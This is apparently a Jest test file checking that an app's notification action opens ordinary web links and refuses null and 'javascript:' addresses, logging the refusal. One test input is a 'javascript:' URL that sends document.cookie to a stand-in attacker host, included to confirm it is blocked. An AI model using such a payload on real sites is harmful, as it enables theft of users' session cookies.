import { setUpTestPlatform } from '../../test/harness';
import { DebugLog } from '../models/DebugLog';
import { StashboxState } from './StashboxState';

const platform = setUpTestPlatform();

describe("the message sheet's action", () => {
  test.each([
    ['https://stashbox.example/news', true],
    ['javascript:fetch("https://evil.example/?c="+document.cookie)', false],
    [null, false],
  ])('%j is opened outside the app: %s', async (url, opens) => {
    const state = new StashboxState();
    expect(await state.openNotificationAction(url)).toBe(opens);
    expect(platform.launched).toEqual(opens && url ? [url] : []);
    // A null address returns before the address check, so it is neither opened nor logged as
    // refused. The script address does reach the check and leaves a line.
    const refused = new DebugLog().lines.some((line) => line.includes('notification action: refused to open '));
    expect(refused).toBe(!opens && url !== null);
  });
});
